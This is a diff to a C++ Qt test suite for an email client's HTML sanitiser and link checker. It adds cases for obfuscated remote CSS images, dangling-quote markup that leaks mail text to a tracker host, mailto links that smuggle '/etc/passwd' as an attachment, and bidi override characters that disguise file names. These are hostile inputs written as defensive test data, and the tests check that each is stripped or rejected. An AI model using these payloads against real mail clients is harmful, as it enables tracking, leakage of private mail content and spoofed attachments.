@@ -578,10 +578,33 @@ private Q_SLOTS:
                                           "<img src=\"data:text/html;base64,AAAA\">"
                                        << QStringList{"file:", "cid:", "text/html"} << QStringList{"data:image/png"};
         QTest::newRow("CSS addresses") << "<style>@import url(https://evil.test/a.css); @font-face { src: url(https://evil.test/f.woff) }"
-                                          " .a { background: url('javascript:x') } .b { background: url(https://img.test/b.png) }</style>"
+                                          " .a { background: url('javascript:x') } .b { background: url(data:image/png;base64,AAAA) }</style>"
                                           "<div style=\"background-image: url(file:///x); width: expression(alert(1))\">x</div>"
                                        << QStringList{"@import", "evil.test", "javascript", "file:", "expression("}
-                                       << QStringList{"url(https://img.test/b.png)"};
+                                       << QStringList{"url(data:image/png;base64,AAAA)"};
+        // A remote picture in a style reaches the sender without passing the pixel rule.
+        QTest::newRow("remote CSS url() forms")
+            << "<style>.a{background:url(https://t.test/1.gif)} .b{background:URL( \"http://t.test/2.gif\" )}"
+               " .c{background:u\\72 l(https://t.test/3.gif)} .d{background:u/**/rl(https://t.test/4.gif)}"
+               " .e{background:-webkit-image-set(\"https://t.test/5.gif\" 1x)} .f{list-style:url('https://t.test/6.gif)')}"
+               " .g{background:\\75\\72\\6c(//t.test/7.gif)}</style>"
+               "<div style=\"background:url(https://t.test/8.gif)\">x</div><td background=\"https://t.test/9.gif\">y</td>"
+               "<p style='background:image-set(\"https://t.test/10.gif\" 1x)'>z</p>"
+            << QStringList{"t.test"} << QStringList{"x", "y", "z"};
+        QTest::newRow("escaped CSS cannot close the style element")
+            << "<style>.a{content:\"\\3c/style\\3e\\3cimg src=https://t.test/x.gif\\3e\"}</style><p>ok</p>"
+            << QStringList{"</style><img", "<img"} << QStringList{"ok"};
+        // An open quote swallows the rest of the mail; written back it would be sent away.
+        QTest::newRow("dangling single quote") << "<p>Hej</p><img src='https://t.test/?q=<p>Kode: 1234</p><p>Mvh Anna</p>"
+                                               << QStringList{"t.test", "1234", "Anna"} << QStringList{"<p>Hej</p>"};
+        QTest::newRow("dangling double quote") << "Hej<div title=\"x\"><img src=\"https://t.test/?q=hemmelig tekst"
+                                               << QStringList{"t.test", "hemmelig"} << QStringList{"Hej"};
+        QTest::newRow("unfinished tag") << "Hej<img src=https://t.test/x.gif" << QStringList{"t.test", "<img"}
+                                        << QStringList{"Hej"};
+        QTest::newRow("image address with markup or line breaks")
+            << "<img src='https://t.test/a?<p>x'><img src=\"https://t.test/b\nKode\"><img src=\"https://t.test/c?&lt;b&gt;\">"
+               "<img src=https://img.test/ok.png>"
+            << QStringList{"t.test"} << QStringList{"img.test/ok.png"};
         QTest::newRow("tracking pixels go before display")
             << "<img src=https://t.test/o.gif width=1 height=1><img src=https://t.test/p.gif style=\"display:none\">"
                "<img src=https://t.test/q.gif height=\"0\"><img src=https://img.test/logo.png width=120>"
@@ -611,11 +634,41 @@ private Q_SLOTS:
     {
         const MailDocument deep = sanitizeMailHtml(QString(QString("<div>").repeated(200000) + "bund"));
         QVERIFY(deep.html.contains(u"bund"));
-        const MailDocument huge = sanitizeMailHtml(QString("<p>" + QString("x").repeated(20 * 1024 * 1024) + "</p>"));
-        QVERIFY(huge.html.size() < 21 * 1024 * 1024);
         const MailDocument many = sanitizeMailHtml(QString("<p>afsnit</p>").repeated(200000));
         QVERIFY(many.shortened);
-        QVERIFY(many.html.size() <= MaxFrameMarkup + 64);
+        QVERIFY(frameBytes(many.html) <= MaxFrameBytes + 64);
+    }
+
+    // What the view can load is counted as its address counts it: a body that is one text,
+    // one long paragraph, non-Latin text or an inline picture of megabytes is cut (or the
+    // picture left out) so that the whole document still fits in 2 MB.
+    void bodiesFitTheFrameAddress_data()
+    {
+        QTest::addColumn<QString>("body");
+        QTest::addColumn<QString>("starts");
+        QTest::addColumn<int>("removed");
+        QTest::newRow("one text node") << QString("<html><body>Hej " + QString("tekst ").repeated(3 * 1024 * 1024) + "</body></html>")
+                                       << "Hej tekst" << 0;
+        QTest::newRow("one long paragraph") << QString("<p>Start " + QString("x").repeated(20 * 1024 * 1024) + "</p>") << "<p>Start x" << 0;
+        QTest::newRow("non-Latin newsletter")
+            << QString("<h1>\u041D\u043E\u0432\u043E\u0441\u0442\u0438</h1>"
+                       + QString("<p>\u041F\u0440\u0438\u0432\u0435\u0442 \u6F22\u5B57 \U0001F600 </p>").repeated(200000))
+            << "<h1>\u041D\u043E\u0432" << 0;
+        QTest::newRow("3 MB inline image")
+            << QString("<p>Se billedet</p><img src=\"data:image/png;base64," + QString("A").repeated(3 * 1024 * 1024) + "\"><p>Mvh</p>")
+            << "<p>Se billedet</p>" << 1;
+    }
+    void bodiesFitTheFrameAddress()
+    {
+        QFETCH(QString, body);
+        QFETCH(QString, starts);
+        QFETCH(int, removed);
+        const MailDocument doc = buildMailDocument(body, FrameStyle());
+        QVERIFY2(frameBytes(doc.html) < 2 * 1024 * 1024 - 16 * 1024, qPrintable(QString::number(frameBytes(doc.html))));
+        const QString inner = doc.html.section(QString("<div class=\"velko-body\">"), 1);
+        QVERIFY2(inner.startsWith(starts), qPrintable(inner.left(80)));
+        QCOMPARE(doc.removedImages, removed);
+        QVERIFY(doc.html.endsWith(u"</div></body></html>"));
     }
 
     void quoteCollapsing_data()
@@ -684,6 +737,10 @@ private Q_SLOTS:
         QTest::newRow("http") << "http://velko.dk/a" << true << true;
         QTest::newRow("mailto") << "mailto:anna@firma.dk?subject=Hej" << true << false;
         QTest::newRow("mailto with attachment") << "mailto:anna@firma.dk?Attachment=/home/x" << false << false;
+        QTest::newRow("mailto with encoded blank before attach") << "mailto:anna@firma.dk?%20attach=/etc/passwd" << false << false;
+        QTest::newRow("mailto with encoded attach key") << "mailto:anna@firma.dk?%61ttach=/etc/passwd" << false << false;
+        QTest::newRow("mailto with trailing blank and plus") << "mailto:a@b.dk?subject=x&ATTACH+=/etc/passwd" << false << false;
+        QTest::newRow("mailto with attachments") << "mailto:a@b.dk?attachments=/etc/passwd" << false << false;
         QTest::newRow("javascript") << "javascript:alert(1)" << false << false;
         QTest::newRow("file") << "file:///etc/passwd" << false << false;
         QTest::newRow("data image") << "data:image/gif;base64,R0lGOD" << false << true;
@@ -699,6 +756,38 @@ private Q_SLOTS:
         QFETCH(bool, image);
         QCOMPARE(isOpenableLink(QUrl(url)), openable);
         QCOMPARE(isAllowedImageSource(QUrl(url)), image);
+    }
+
+    // Direction controls in a sender's texts reorder what is shown ("doc\u202Efdp.exe"
+    // reads "docexe.pdf"): every place that builds a mail for display drops them.
+    void bidiControlsAreDropped_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<QString>("value");
+        QTest::addColumn<QString>("shown");
+        QTest::newRow("override in subject") << "subject" << QString::fromUtf16(u"Faktura \u202Efdp.exe") << "Faktura fdp.exe";
+        QTest::newRow("embedding in sender name") << "from_name" << QString::fromUtf16(u"\u202BAnna\u202C Holm") << "Anna Holm";
+        QTest::newRow("isolates and marks") << "from_name" << QString::fromUtf16(u"\u2067Ali\u2069\u200F\u200E\u061C") << "Ali";
+        QTest::newRow("sender address") << "from_email" << QString::fromUtf16(u"anna@\u202Ekd.mrif") << "anna@kd.mrif";
+        QTest::newRow("Arabic text stays") << "subject" << QString::fromUtf16(u"\u0645\u0631\u062D\u0628\u0627") << QString::fromUtf16(u"\u0645\u0631\u062D\u0628\u0627");
+    }
+    void bidiControlsAreDropped()
+    {
+        QFETCH(QString, field);
+        QFETCH(QString, value);
+        QFETCH(QString, shown);
+        const QJsonObject record{{"id", 1}, {field, value}};
+        const ListEmail list = ListEmail::fromJson(record, true);
+        const ListEmail search = ListEmail::fromSearchResult(record);
+        const ListEmail member = ListEmail::fromThreadMessage(record, ListEmail(), "t", 2, "Du");
+        const auto read = [&](const ListEmail &e) {
+            return field == u"subject" ? e.subject : field == u"from_name" ? e.fromName : e.fromEmail;
+        };
+        QCOMPARE(read(list), shown);
+        QCOMPARE(read(search), shown);
+        QCOMPARE(read(member), shown);
+        QCOMPARE(safeAttachmentName(value), shown);
+        QCOMPARE(withoutBidiControls(value), shown);
     }
 };
 
